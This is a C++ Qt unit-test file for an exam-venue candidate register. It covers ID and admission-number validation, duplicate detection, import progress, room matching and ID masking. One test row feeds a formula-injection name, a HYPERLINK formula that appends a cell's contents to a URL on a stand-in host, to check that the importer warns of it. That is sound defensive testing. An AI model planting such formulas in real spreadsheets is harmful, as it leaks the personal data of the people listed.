// The venue's rules in-process: each case a row of a table, no program spawned.
#include "lookup/CandidateLookup.h"
#include "platform/TextCodec.h"
#include "register/CandidateRegister.h"
#include "support/SqliteProbe.h"
#include "support/WorkFolder.h"
#include "venue/ExamTimes.h"
#include "venue/ImportSheet.h"
#include "venue/MaskedId.h"
#include "venue/RegisterCheck.h"
#include "venue/Rooms.h"

#include "sheet/SheetWriter.h"

#include <QDate>
#include <QFile>
#include <QFileInfo>
#include <QTest>

#include <set>

namespace {

// A day fixed by the test, not the machine's.
class FixedDay final : public Clock {
public:
    explicit FixedDay(CalendarDate day) : day_(day) {}
    CalendarDate today() const override { return day_; }
    TimeOfDay timeOfDay() const override { return {9, 0, 0}; }

private:
    CalendarDate day_;
};

// Record by record: two candidates share HPJX-01-01, the last has no admission number.
struct Sitting {
    const char16_t* name;
    const char* id;
    const char* admissionNumber;
};
constexpr Sitting kSittings[] = {
    {u"张伟", "110105199405164657", "HPJX-01-01"},
    {u"王芳", "310115198104115726", "HPJX-01-02"},
    {u"李娜", "11010519491231002X", "HPJX-01-01"},
    {u"苏晴", "440524188001010014", ""},
};

// The register as an import makes it: indexed.
QString importedRegister(const QString& folder)
{
    QString sheet = QStringLiteral(u"姓名,身份证号码,准考证号\n");
    for (const Sitting& sitting : kSittings)
        sheet += QStringLiteral("%1,%2,%3\n")
                     .arg(QString::fromUtf16(sitting.name), QLatin1String(sitting.id),
                          QLatin1String(sitting.admissionNumber));
    const QString sheetPath = QDir(folder).filePath(QStringLiteral("sheet.csv"));
    writeFile(sheetPath, sheet.toUtf8());
    ImportRequest request;
    request.sheetPath = sheetPath;
    request.registerPath = QDir(folder).filePath(QStringLiteral("imported.edb"));
    if (!importSheet(request, {}, FixedDay({2026, 6, 1})).written)
        return {};
    return request.registerPath;
}

// A register of the same records from before admission numbers were indexed.
QString unindexedRegister(const QString& folder)
{
    const QString path = QDir(folder).filePath(QStringLiteral("old.edb"));
    RecordStore store;
    if (!store.create(textcodec::toText(path), CandidateRegister::layout()) ||
        !store.open(textcodec::toText(path), RecordStore::Access::ReadWrite))
        return {};
    for (const Sitting& sitting : kSittings)
        if (!store.append({textcodec::toText(QString::fromUtf16(sitting.name)), Text::fromBytes(sitting.id),
                           Text::fromBytes(sitting.admissionNumber), Text(), Text()}))
            return {};
    return store.close() ? path : QString();
}

bool hasAdmissionNumberIndex(const QString& path)
{
    const SqliteProbe probe(path);
    return probe.value("SELECT count(*) FROM sqlite_schema WHERE type = 'index' AND sql LIKE '%(f3)%'") == "1";
}

// 17 digits and their check character, worked out here by ISO 7064 MOD 11-2
// rather than by the rule under test.
QString withCheckCharacter(const QString& digits)
{
    static constexpr int kWeights[17] = {7, 9, 10, 5, 8, 4, 2, 1, 6, 3, 7, 9, 10, 5, 8, 4, 2};
    int sum = 0;
    for (int i = 0; i < 17; ++i)
        sum += digits[i].digitValue() * kWeights[i];
    return digits + QChar(u"10X98765432"[sum % 11]);
}

using Kind = Finding::Kind;
using Severity = Finding::Severity;
using Stored = IncomingValue::Stored;

// A finding as a table states it: "refused id TooLong 66 “value”".
QString shown(const Finding& finding)
{
    static const char* const kColumns[] = {"name", "id", "admission", "time", "remarks"};
    static const char* const kKinds[] = {"Empty", "ControlCharacter", "NotGb18030", "TooLong", "StoredAsNumber",
                                         "FullWidthFolded", "LowercaseX", "NotEighteenCharacters",
                                         "BadCheckCharacter", "ImpossibleBirthDate", "NoRoomOrSeat",
                                         "DateNotShowable", "RepeatedInSheet", "RepeatedInRegister", "FormulaError",
                                         "NeverCalculated", "StartsLikeFormula", "ApostropheRemoved",
                                         "FormulaTextUnwrapped"};
    QString line = QStringLiteral("%1 %2 %3")
                       .arg(QLatin1String(finding.severity == Severity::Refusal ? "refused" : "warned"),
                            QLatin1String(kColumns[static_cast<int>(finding.column)]),
                            QLatin1String(kKinds[static_cast<int>(finding.kind)]));
    if (finding.count != 0)
        line += u' ' + QString::number(finding.count);
    if (!finding.value.isEmpty())
        line += QStringLiteral(u" “%1”").arg(finding.value);
    return line;
}

constexpr CalendarDate kToday{2026, 6, 1};

}  // namespace

Q_DECLARE_METATYPE(AdmissionNumberMatch::Found)
Q_DECLARE_METATYPE(IncomingValue::Stored)

class VenueRulesTest : public QObject {
    Q_OBJECT

private slots:
    void checksACandidate_data()
    {
        QTest::addColumn<QStringList>("values");  // name, ID, admission number, exam time, remarks
        QTest::addColumn<Stored>("idStored");
        QTest::addColumn<Stored>("otherStored");  // the admission number and exam time
        QTest::addColumn<QStringList>("findings");
        QTest::addColumn<QString>("kept");  // the values the register keeps, when not refused
        const QString id = u"110105199405164657"_qs;
        const auto row = [&](const char* name, const QStringList& values, const QStringList& findings,
                             const QString& kept = {}, Stored idStored = Stored::Text,
                             Stored otherStored = Stored::Text) {
            QTest::newRow(name) << values << idStored << otherStored << findings << kept;
        };
        row("clean", {u"张伟"_qs, id, u"HPJX-01-01"_qs, u"20260607 09:00"_qs, u"无"_qs}, {},
            u"张伟|110105199405164657|HPJX-01-01|20260607 09:00|无"_qs);
        row("blanks around values trimmed", {u"\u3000张伟 "_qs, u"\t"_qs + id + u"\u00A0"_qs, u" HPJX-01-01"_qs, {}, {}},
            {}, u"张伟|110105199405164657|HPJX-01-01||"_qs);
        row("empty name", {{}, id, u"HPJX-01-01"_qs, {}, {}}, {u"refused name Empty"_qs});
        row("only blanks for a name", {u" \u3000"_qs, id, u"HPJX-01-01"_qs, {}, {}}, {u"refused name Empty"_qs});
        row("empty ID", {u"张伟"_qs, {}, u"HPJX-01-01"_qs, {}, {}}, {u"refused id Empty"_qs});
        row("ID of 17 characters", {u"张伟"_qs, id.left(17), u"HPJX-01-01"_qs, {}, {}},
            {u"refused id NotEighteenCharacters 17 “11010519940516465”"_qs});
        row("ID with a letter inside", {u"张伟"_qs, u"1101051994O5164657"_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"refused id NotEighteenCharacters 18 “1101051994O5164657”"_qs});
        row("ID the sheet stored as a number", {u"张伟"_qs, id, u"HPJX-01-01"_qs, {}, {}},
            {u"refused id StoredAsNumber “110105199405164657”"_qs}, {}, Stored::Number);
        row("ID in E-notation", {u"张伟"_qs, u"3.10115198104116E+17"_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"refused id StoredAsNumber “3.10115198104116E+17”"_qs});
        row("ID ending in 000 with a wrong check character",
            {u"张伟"_qs, u"310115198104116000"_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"refused id StoredAsNumber “310115198104116000”"_qs});
        row("wrong check character", {u"张伟"_qs, u"110105199405164658"_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"warned id BadCheckCharacter “110105199405164658”"_qs},
            u"张伟|110105199405164658|HPJX-01-01||"_qs);
        row("lowercase x made X", {u"黄丽"_qs, u"11010519491231002x"_qs, u"XHJY-01-08"_qs, {}, {}},
            {u"warned id LowercaseX “11010519491231002X”"_qs}, u"黄丽|11010519491231002X|XHJY-01-08||"_qs);
        row("full-width characters folded",
            {u"张伟"_qs, u"１１０１０５１９９４０５１６４６５７"_qs, u"ＨＰＪＸ－０１－０１"_qs, {}, {}},
            {u"warned id FullWidthFolded “110105199405164657”"_qs,
             u"warned admission FullWidthFolded “HPJX-01-01”"_qs},
            u"张伟|110105199405164657|HPJX-01-01||"_qs);
        row("admission number without room or seat", {u"张伟"_qs, id, u"HPJX0101"_qs, {}, {}},
            {u"warned admission NoRoomOrSeat “HPJX0101”"_qs}, u"张伟|110105199405164657|HPJX0101||"_qs);
        row("admission number stored as a number", {u"张伟"_qs, id, u"10101"_qs, {}, {}},
            {u"warned admission StoredAsNumber “10101”"_qs, u"warned admission NoRoomOrSeat “10101”"_qs},
            u"张伟|110105199405164657|10101||"_qs, Stored::Text, Stored::Number);
        row("exam time kept as a date the sheet cannot show", {u"张伟"_qs, id, u"HPJX-01-01"_qs, u"46180"_qs, {}},
            {u"refused time DateNotShowable “46180”"_qs}, {}, Stored::Text, Stored::Unshowable);
        // A formula's error or missing result is all that is said of its field.
        row("ID from a failed lookup", {u"张伟"_qs, u"#N/A"_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"refused id FormulaError “#N/A”"_qs}, {}, Stored::FormulaError);
        row("admission number and exam time never calculated", {u"张伟"_qs, id, {}, {}, {}},
            {u"refused admission NeverCalculated"_qs, u"refused time NeverCalculated"_qs}, {}, Stored::Text,
            Stored::Uncalculated);
        // Widths count the register's GB18030 bytes: two for a Chinese character.
        row("64 bytes fit", {u"张伟"_qs, id, u"HPJX-01-01"_qs, {}, QString(32, QChar(u'长'))}, {},
            u"张伟|110105199405164657|HPJX-01-01||"_qs + QString(32, QChar(u'长')));
        row("66 bytes do not", {u"张伟"_qs, id, u"HPJX-01-01"_qs, {}, QString(33, QChar(u'长'))},
            {u"refused remarks TooLong 66 “"_qs + QString(33, QChar(u'长')) + u"”"_qs});
        row("a character GB18030 cannot hold", {u"张"_qs + QChar(0xD800), id, u"HPJX-01-01"_qs, {}, {}},
            {u"refused name NotGb18030 “张"_qs + QChar(0xD800) + u"”"_qs});
        row("control character inside", {u"张伟"_qs, id, u"HPJX-01-01"_qs, {}, u"第一行\n第二行"_qs},
            {u"refused remarks ControlCharacter “第一行\n第二行”"_qs});
        // The ways a spreadsheet is made to keep an ID as text.
        row("ID after an apostrophe", {u"张伟"_qs, u"'"_qs + id, u"HPJX-01-01"_qs, {}, {}},
            {u"warned id ApostropheRemoved “110105199405164657”"_qs}, u"张伟|110105199405164657|HPJX-01-01||"_qs);
        row("ID as a formula giving its text", {u"张伟"_qs, u" =\""_qs + id + u"\""_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"warned id FormulaTextUnwrapped “110105199405164657”"_qs}, u"张伟|110105199405164657|HPJX-01-01||"_qs);
        row("ID as a formula with a small x", {u"黄丽"_qs, u"=\"11010519491231002x\""_qs, u"XHJY-01-08"_qs, {}, {}},
            {u"warned id FormulaTextUnwrapped “11010519491231002x”"_qs, u"warned id LowercaseX “11010519491231002X”"_qs},
            u"黄丽|11010519491231002X|XHJY-01-08||"_qs);
        row("short ID after an apostrophe", {u"张伟"_qs, u"'"_qs + id.left(17), u"HPJX-01-01"_qs, {}, {}},
            {u"warned id ApostropheRemoved “11010519940516465”"_qs,
             u"refused id NotEighteenCharacters 17 “11010519940516465”"_qs});
        row("an apostrophe alone is no ID", {u"张伟"_qs, u"'"_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"refused id NotEighteenCharacters 1 “'”"_qs});
        row("quotes without = are no formula", {u"张伟"_qs, u"\""_qs + id + u"\""_qs, u"HPJX-01-01"_qs, {}, {}},
            {u"refused id NotEighteenCharacters 20 “\""_qs + id + u"\"”"_qs});
        // A name a spreadsheet would run as a formula is kept, with a word.
        row("name beginning with =", {u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")"_qs, id, u"HPJX-01-01"_qs, {}, {}},
            {u"warned name StartsLikeFormula “=HYPERLINK(\"http://x/?\"&B6,\"点击\")”"_qs},
            u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|110105199405164657|HPJX-01-01||"_qs);
        row("name beginning with +", {u"+1"_qs, id, u"HPJX-01-01"_qs, {}, {}}, {u"warned name StartsLikeFormula “+1”"_qs},
            u"+1|110105199405164657|HPJX-01-01||"_qs);
        row("name beginning with -", {u"-张伟"_qs, id, u"HPJX-01-01"_qs, {}, {}},
            {u"warned name StartsLikeFormula “-张伟”"_qs}, u"-张伟|110105199405164657|HPJX-01-01||"_qs);
        row("name beginning with @", {u"@x"_qs, id, u"HPJX-01-01"_qs, {}, {}}, {u"warned name StartsLikeFormula “@x”"_qs},
            u"@x|110105199405164657|HPJX-01-01||"_qs);
        row("= inside a name, - as a remark", {u"张=伟"_qs, id, u"HPJX-01-01"_qs, {}, u"-"_qs}, {},
            u"张=伟|110105199405164657|HPJX-01-01||-"_qs);
    }
    void checksACandidate()
    {
        QFETCH(QStringList, values);
        QFETCH(Stored, idStored);
        QFETCH(Stored, otherStored);
        QFETCH(QStringList, findings);
        QFETCH(QString, kept);
        std::vector<IncomingValue> incoming;
        for (qsizetype i = 0; i < values.size(); ++i)
            incoming.push_back({values[i], i == 1 ? idStored : (i == 2 || i == 3 ? otherStored : Stored::Text)});
        const CheckedCandidate checked = checkCandidate(incoming, kToday);
        QStringList found;
        for (const Finding& finding : checked.findings)
            found << shown(finding);
        QCOMPARE(found, findings);
        QCOMPARE(checked.refused(), kept.isEmpty());
        if (!checked.refused()) {
            QStringList stored;
            for (const Text& value : checked.values)
                stored << textcodec::fromText(value);
            QCOMPARE(stored.join(u'|'), kept);
        }
    }

    // Judged against the day the caller's clock gives, asked anew each time:
    // a program left running past midnight knows the new day.
    void judgesBirthDatesByTheClock_data()
    {
        QTest::addColumn<QString>("birth");  // YYYYMMDD
        QTest::addColumn<CalendarDate>("today");
        QTest::addColumn<bool>("warned");
        QTest::newRow("born today") << u"20260601"_qs << kToday << false;
        QTest::newRow("born tomorrow") << u"20260602"_qs << kToday << true;
        QTest::newRow("tomorrow has come") << u"20260602"_qs << CalendarDate{2026, 6, 2} << false;
        QTest::newRow("a leap day") << u"20240229"_qs << kToday << false;
        QTest::newRow("no such day") << u"20230229"_qs << kToday << true;
        QTest::newRow("month 13") << u"19941305"_qs << kToday << true;
        QTest::newRow("before 1900") << u"18991231"_qs << kToday << true;
        QTest::newRow("1900") << u"19000101"_qs << kToday << false;
    }
    void judgesBirthDatesByTheClock()
    {
        QFETCH(QString, birth);
        QFETCH(CalendarDate, today);
        QFETCH(bool, warned);
        const QString id = withCheckCharacter(u"110105"_qs + birth + u"465"_qs);
        const CheckedCandidate checked = checkCandidate(
            {{u"张伟"_qs}, {id}, {u"HPJX-01-01"_qs}, {}, {}}, today);
        QStringList found;
        for (const Finding& finding : checked.findings)
            found << shown(finding);
        QCOMPARE(found, warned ? QStringList{u"warned id ImpossibleBirthDate “"_qs + id + u"”"_qs} : QStringList());
    }

    // Repeats are found across rows: an ID refused, an admission number warned of,
    // each naming the row that had it first.
    void findsRepeatsInASheet()
    {
        WorkFolder folder;
        const QString a = withCheckCharacter(u"11010519940516465"_qs);
        const QString b = withCheckCharacter(u"51010719770804192"_qs);
        const QString c = withCheckCharacter(u"31011519810411572"_qs);
        writeFile(folder.file(u"sheet.csv"_qs), (u"姓名,身份证号码,准考证号\n张伟,"_qs + a + u",HPJX-01-01\n王芳,"_qs + b +
                                                 u",HPJX-01-01\n李娜,"_qs + c + u",HPJX-01-03\n苏晴,"_qs + a +
                                                 u",HPJX-01-04\n"_qs)
                                                    .toUtf8());
        ImportRequest request;
        request.sheetPath = folder.file(u"sheet.csv"_qs);
        request.registerPath = folder.file(u"r.edb"_qs);
        request.rejectsPath = folder.file(u"rejects.csv"_qs);
        QStringList found;
        ImportListener listener;
        listener.finding = [&found](const SheetFinding& finding) {
            found << QStringLiteral("%1:%2 ").arg(finding.row).arg(finding.column) + shown(finding.finding);
        };
        const ImportReport report = importSheet(request, listener, FixedDay(kToday));
        QVERIFY(report.written);
        QCOMPARE(found, (QStringList{u"3:C warned admission RepeatedInSheet 2 “HPJX-01-01”"_qs,
                                     u"5:B refused id RepeatedInSheet 2 “"_qs + a + u"”"_qs}));
        QCOMPARE(report.imported, 3);
        QCOMPARE(report.rejected, 1);
    }

    // A register from elsewhere, which no import checked: a repeated ID is
    // refused, a repeated admission number warned of, each naming the first record.
    void findsRepeatsInARegister()
    {
        WorkFolder folder;
        const QString path = folder.file(u"old.edb"_qs);
        const QString a = withCheckCharacter(u"11010519940516465"_qs);
        {
            RecordStore store;
            QVERIFY(store.create(textcodec::toText(path), CandidateRegister::layout()));
            QVERIFY(store.open(textcodec::toText(path), RecordStore::Access::ReadWrite));
            const std::pair<QString, const char*> records[] = {
                {a, "HPJX-01-01"}, {withCheckCharacter(u"51010719770804192"_qs), "HPJX-01-01"}, {a, "HPJX-01-03"}};
            for (const auto& [id, admissionNumber] : records)
                QVERIFY(store.append({textcodec::toText(u"张伟"_qs), textcodec::toText(id),
                                      Text::fromBytes(admissionNumber), Text(), Text()}));
            QVERIFY(store.close());
        }
        QStringList found;
        const RegisterCheckReport report =
            checkRegister(path, FixedDay(kToday), [&found](const RecordFinding& finding) {
                found << QString::number(finding.record) + u' ' + shown(finding.finding);
            });
        QCOMPARE(found, (QStringList{u"2 warned admission RepeatedInRegister 1 “HPJX-01-01”"_qs,
                                     u"3 refused id RepeatedInRegister 1 “"_qs + a + u"”"_qs}));
        QCOMPARE(report.records, 3);
        QCOMPARE(report.refusals, 1);
        QCOMPARE(report.warnings, 1);
        QVERIFY(!report.passed());
    }

    // The import's progress is the sheet's bytes: the total known from the
    // first row (the file's size, the XLSX sheet part's uncompressed size),
    // then rising values, the last of them the total, then one finish.
    void reportsHowFarTheSheetIsRead_data()
    {
        QTest::addColumn<bool>("xlsx");
        QTest::addColumn<int>("rows");
        QTest::newRow("CSV, one piece") << false << 50;
        QTest::newRow("CSV, pieces of a megabyte") << false << 40000;
        QTest::newRow("XLSX") << true << 5000;
    }
    void reportsHowFarTheSheetIsRead()
    {
        QFETCH(bool, xlsx);
        QFETCH(int, rows);
        WorkFolder folder;
        const QString sheetPath = folder.file(xlsx ? u"sheet.xlsx"_qs : u"sheet.csv"_qs);
        {
            QFile file(sheetPath);
            QVERIFY(file.open(QIODevice::WriteOnly));
            sheet::CsvWriter csv(file);
            sheet::XlsxWriter workbook(u"Sheet1"_qs, folder.path());
            const auto write = [&](const QStringList& values) {
                return xlsx ? workbook.writeRow(values) : csv.writeRow(values);
            };
            QVERIFY(write({u"姓名"_qs, u"身份证号码"_qs, u"准考证号"_qs}));
            for (int i = 0; i < rows; ++i) {
                const QString birth = QDate(1980, 1, 1).addDays(i / 1000).toString(u"yyyyMMdd"_qs);
                QVERIFY(write({u"考生"_qs + QString::number(i),
                               withCheckCharacter(u"110105"_qs + birth + QStringLiteral("%1").arg(i % 1000, 3, 10, QChar(u'0'))),
                               QStringLiteral("HPJX-%1-%2").arg(i / 30 % 100, 2, 10, QChar(u'0')).arg(i % 30 + 1, 2, 10, QChar(u'0'))}));
            }
            QVERIFY(xlsx ? workbook.finish(file) : csv.finish());
        }
        std::vector<ProgressStep> steps;
        const ProgressCallback progress = [&steps](const ProgressStep& step) {
            if (step.work == Work::ReadingSheet)
                steps.push_back(step);
        };
        ImportRequest request;
        request.sheetPath = sheetPath;
        request.registerPath = folder.file(u"r.edb"_qs);
        const ImportReport report = importSheet(request, {}, FixedDay(kToday), progress);
        QVERIFY(report.written);
        QCOMPARE(report.imported, rows);

        QVERIFY(steps.size() >= 3);
        const long long total = steps.front().total;
        if (!xlsx)
            QCOMPARE(total, QFileInfo(sheetPath).size());
        QVERIFY(total > 0);
        long long last = 0;
        std::set<long long> distinct;
        for (size_t i = 0; i + 1 < steps.size(); ++i) {
            QCOMPARE(steps[i].unit, ProgressStep::Unit::Bytes);
            QCOMPARE(steps[i].total, total);
            QVERIFY(!steps[i].finished);
            QVERIFY2(steps[i].done >= last && steps[i].done <= total,
                     qPrintable(QStringLiteral("%1 after %2 of %3").arg(steps[i].done).arg(last).arg(total)));
            last = steps[i].done;
            distinct.insert(last);
        }
        QCOMPARE(last, total);
        QVERIFY(steps.back().finished);
        // It moves as the rows go by, not only at the end.
        if (rows > 1000)
            QVERIFY2(distinct.size() > 10, qPrintable(QString::number(distinct.size())));
    }

    void ordersRoomNumbers_data()
    {
        QTest::addColumn<QByteArray>("left");
        QTest::addColumn<QByteArray>("right");
        QTest::addColumn<int>("order");  // the sign of compareNumbers
        QTest::addColumn<bool>("same");  // sameRoom
        QTest::newRow("9 before 10") << QByteArray("9") << QByteArray("10") << -1 << false;
        QTest::newRow("09 before 10") << QByteArray("09") << QByteArray("10") << -1 << false;
        QTest::newRow("1 is room 01") << QByteArray("1") << QByteArray("01") << 1 << true;
        QTest::newRow("001 is room 1") << QByteArray("001") << QByteArray("1") << -1 << true;
        QTest::newRow("0 is room 00") << QByteArray("0") << QByteArray("00") << -1 << true;
        QTest::newRow("equal") << QByteArray("02") << QByteArray("02") << 0 << true;
        QTest::newRow("letters by bytes") << QByteArray("A1") << QByteArray("A01") << 1 << false;
        QTest::newRow("a letter is no number") << QByteArray("A1") << QByteArray("1") << 1 << false;
        QTest::newRow("same name") << QByteArray("A1") << QByteArray("A1") << 0 << true;
        QTest::newRow("empty first") << QByteArray() << QByteArray("01") << -1 << false;
        QTest::newRow("empty is empty") << QByteArray() << QByteArray() << 0 << true;
    }
    void ordersRoomNumbers()
    {
        QFETCH(QByteArray, left);
        QFETCH(QByteArray, right);
        QFETCH(int, order);
        QFETCH(bool, same);
        const Text a = Text::fromBytes(left.toStdString());
        const Text b = Text::fromBytes(right.toStdString());
        const auto sign = [](int value) { return (value > 0) - (value < 0); };
        QCOMPARE(sign(rooms::compareNumbers(a, b)), order);
        QCOMPARE(sign(rooms::compareNumbers(b, a)), -order);
        QCOMPARE(rooms::sameRoom(a, b), same);
        QCOMPARE(rooms::sameRoom(b, a), same);
    }

    void asksForARoom_data()
    {
        QTest::addColumn<QByteArray>("asked");
        QTest::addColumn<QByteArray>("room");  // as the admission number gives it; empty: none
        QTest::addColumn<bool>("in");
        QTest::newRow("1 asks for room 01") << QByteArray("1") << QByteArray("01") << true;
        QTest::newRow("01 asks for room 1") << QByteArray("01") << QByteArray("1") << true;
        QTest::newRow("not room 10") << QByteArray("1") << QByteArray("10") << false;
        QTest::newRow("A1 by its name") << QByteArray("A1") << QByteArray("A1") << true;
        QTest::newRow("A1 is not A01") << QByteArray("A1") << QByteArray("A01") << false;
        QTest::newRow("?? asks for those without a room") << QByteArray("??") << QByteArray() << true;
        QTest::newRow("?? is no room of that name") << QByteArray("??") << QByteArray("??") << false;
        QTest::newRow("a number is never the room-less") << QByteArray("0") << QByteArray() << false;
    }
    void asksForARoom()
    {
        QFETCH(QByteArray, asked);
        QFETCH(QByteArray, room);
        QFETCH(bool, in);
        QCOMPARE(rooms::inAskedRoom(Text::fromBytes(asked.toStdString()), Text::fromBytes(room.toStdString())), in);
    }

    void masksTheBirthDate_data()
    {
        QTest::addColumn<QString>("idNumber");
        QTest::addColumn<QString>("shown");
        QTest::newRow("18 characters") << u"310115198001015726"_qs << u"310115********5726"_qs;
        QTest::newRow("check character X") << u"11010519491231002X"_qs << u"110105********002X"_qs;
        QTest::newRow("15 characters") << u"310115800101572"_qs << u"310115******572"_qs;
        QTest::newRow("other: all but the last four") << u"A1234567"_qs << u"****4567"_qs;
        QTest::newRow("four or fewer: as it is") << u"1234"_qs << u"1234"_qs;
        QTest::newRow("empty") << QString() << QString();
    }
    void masksTheBirthDate()
    {
        QFETCH(QString, idNumber);
        QFETCH(QString, shown);
        QCOMPARE(maskedIdNumber(idNumber), shown);
    }

    void gathersEachExamTimeOnceInOrder()
    {
        examtimes::Collector times;
        for (const QString& time : {u"20260105 14:00-16:00"_qs, QString(), u"20260105 09:00-11:00"_qs,
                                    u"20260105 14:00-16:00"_qs})
            times.add(time);
        QCOMPARE(times.sorted(), (QStringList{u"20260105 09:00-11:00"_qs, u"20260105 14:00-16:00"_qs}));
        QCOMPARE(examtimes::Collector().sorted(), QStringList());
    }

    void findsByAdmissionNumber_data()
    {
        QTest::addColumn<bool>("indexed");
        QTest::addColumn<QString>("typed");
        QTest::addColumn<AdmissionNumberMatch::Found>("found");
        QTest::addColumn<QList<long long>>("records");
        using Found = AdmissionNumberMatch::Found;
        for (const bool indexed : {true, false}) {
            const auto row = [indexed](const char* name) -> QTestData& {
                return QTest::newRow(qPrintable(QStringLiteral("%1, %2").arg(
                           QLatin1String(name), indexed ? QStringLiteral("indexed") : QStringLiteral("scanned"))))
                       << indexed;
            };
            row("one") << u"HPJX-01-02"_qs << Found::One << QList<long long>{2};
            row("several, in record order") << u"HPJX-01-01"_qs << Found::Several << QList<long long>{1, 3};
            row("blanks around it") << u"\u3000HPJX-01-02 \t"_qs << Found::One << QList<long long>{2};
            row("none") << u"HPJX-01-03"_qs << Found::None << QList<long long>{};
            row("a part of one is none") << u"HPJX-01-0"_qs << Found::None << QList<long long>{};
            row("another case is none") << u"hpjx-01-02"_qs << Found::None << QList<long long>{};
            row("empty finds no one without a number") << QString() << Found::None << QList<long long>{};
        }
    }
    void findsByAdmissionNumber()
    {
        QFETCH(bool, indexed);
        QFETCH(QString, typed);
        QFETCH(AdmissionNumberMatch::Found, found);
        QFETCH(QList<long long>, records);
        WorkFolder folder;
        const QString path = indexed ? importedRegister(folder.path()) : unindexedRegister(folder.path());
        QVERIFY(!path.isEmpty());
        QCOMPARE(hasAdmissionNumberIndex(path), indexed);
        RecordStore store;
        QVERIFY(store.open(textcodec::toText(path)));
        const AdmissionNumberMatch match = findByAdmissionNumber(store, textcodec::toText(typed));
        QCOMPARE(match.found, found);
        QList<long long> matched;
        for (const FoundCandidate& candidate : match.candidates) {
            matched << candidate.record;
            const Sitting& sitting = kSittings[candidate.record - 1];
            QCOMPARE(candidate.values[static_cast<size_t>(CandidateField::IdNumber)], Text::fromBytes(sitting.id));
        }
        QCOMPARE(matched, records);
    }
};

QTEST_GUILESS_MAIN(VenueRulesTest)
#include "test_venue_rules.moc"
